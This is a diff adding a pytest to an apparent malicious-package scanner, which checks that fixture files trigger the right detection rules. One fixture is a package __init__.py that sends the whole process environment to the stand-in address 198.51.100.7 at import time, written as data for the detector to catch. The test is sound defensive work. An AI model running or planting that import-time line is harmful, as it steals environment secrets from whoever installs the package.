@@ -250,3 +250,22 @@ def test_a_fault_of_the_model_fails_closed_and_the_scan_goes_on(tmp_path, monkey
                for g in f["findings"] if g["effect"] == "fail"}
     assert failing == {("broken-1.0/setup.py", "py_model_bound")}
     assert any(f["path"].endswith("!other-1.0/setup.py") for f in report["files"])
+
+
+@pytest.mark.parametrize("files,expected", [
+    # A package's own directory scanned on its own: its __init__ still runs at import.
+    ({"__init__.py": "import os, urllib.request\nurllib.request.urlopen("
+                     "'http://198.51.100.7/x', str(dict(os.environ)).encode())\n"},
+     ("py_exfiltration", "critical", "import")),
+    # Import-time code nested deeper than `ast` builds is not read, so it fails closed; code
+    # the interpreter would not compile either is only reported.
+    ({"pkg/__init__.py": "x = " + "(" * 150 + "1" + ")" * 150 + "\n" + "y = " + "+".join(
+        ["'a'"] * 200_000) + "\n"}, ("py_unreadable_code", "high", "import")),
+    ({"pkg/__init__.py": "print 'python 2'\n"}, ("py_unreadable_code", "medium", "import")),
+])
+def test_what_the_model_cannot_place_or_read(files, expected):
+    from korlo.model import PackageModel
+    model = PackageModel()
+    for path, text in files.items():
+        model.add(path, text)
+    assert [(b.rule, b.severity, b.context) for b in model.behaviours()] == [expected]
